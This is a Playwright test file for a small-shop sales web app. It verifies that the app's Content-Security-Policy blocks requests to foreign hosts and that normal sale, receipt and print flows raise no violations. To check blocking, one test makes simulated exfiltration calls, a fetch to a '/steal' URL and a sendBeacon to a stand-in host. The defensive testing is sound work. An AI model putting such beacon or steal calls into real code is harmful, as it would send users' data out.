import { expect, test } from '@playwright/test';
import { openApp, pressBack } from './support/app';

test('the app page reaches only its own origin: an injected request to another host is refused by its policy', async ({
  page,
}) => {
  await openApp(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = new Map(
    (policy ?? '')
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .map(([name, ...values]) => [name!, values]),
  );
  expect(directives.get('default-src')).toEqual(["'self'"]);
  expect(directives.get('img-src')).toEqual(["'self'", 'data:', 'blob:']);
  // Its own origin and the configured cloud address, nothing else.
  const connect = directives.get('connect-src') ?? [];
  expect(connect[0]).toBe("'self'");
  expect(connect.slice(1).every((v) => /^https?:\/\/[^/*]+$/.test(v))).toBe(true);
  expect(connect.length).toBeLessThanOrEqual(2);

  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
    const tryFetch = (url: string) =>
      fetch(url).then(
        (r) => `answered ${r.status}`,
        (e: unknown) => `refused ${e instanceof Error ? e.name : String(e)}`,
      );
    const foreign = await tryFetch('http://localhost:9/steal?x=1');
    navigator.sendBeacon('http://localhost:9/beacon', 'x');
    const own = await tryFetch('/manifest.webmanifest');
    await new Promise((r) => setTimeout(r, 100));
    return { foreign, own, violations };
  });
  expect(outcome.foreign).toBe('refused TypeError');
  expect(outcome.own).toBe('answered 200');
  expect(outcome.violations).toEqual(
    expect.arrayContaining(['connect-src http://localhost:9/steal?x=1', 'connect-src http://localhost:9/beacon']),
  );
});

test('the policy leaves the app whole: a sale, its receipt picture and the system print raise no violation', async ({
  page,
}) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  await openApp(page, {
    ledger: {
      name: 'Warung Sri',
      cash: 500_000,
      products: [{ name: 'Nasi Goreng', price: 20_000, stock: 50, unit: 'porsi' }],
    },
  });
  await page.getByTestId('home_quick_sale').click();
  await page
    .getByTestId('sale_screen')
    .locator('[data-testid^="sale_quick_pick_"]', { hasText: 'Nasi Goreng' })
    .click();
  await page.getByTestId('sale_save_btn').click();
  await expect(page.getByTestId('receipt_screen')).toBeVisible();
  await page.getByTestId('save_receipt_png_btn').click();
  await expect(page.getByTestId('document_image_preview')).toBeVisible();
  await pressBack(page);
  await expect(page.getByTestId('export_sheet')).toHaveCount(0);
  await page.getByTestId('print_thermal_58_btn').click();
  await page.getByTestId('thermal_system_print_btn').click();
  await expect(page.locator('[data-testid=native_print_frame]')).toHaveCount(1);
  await page.waitForTimeout(500);
  expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([]);
});
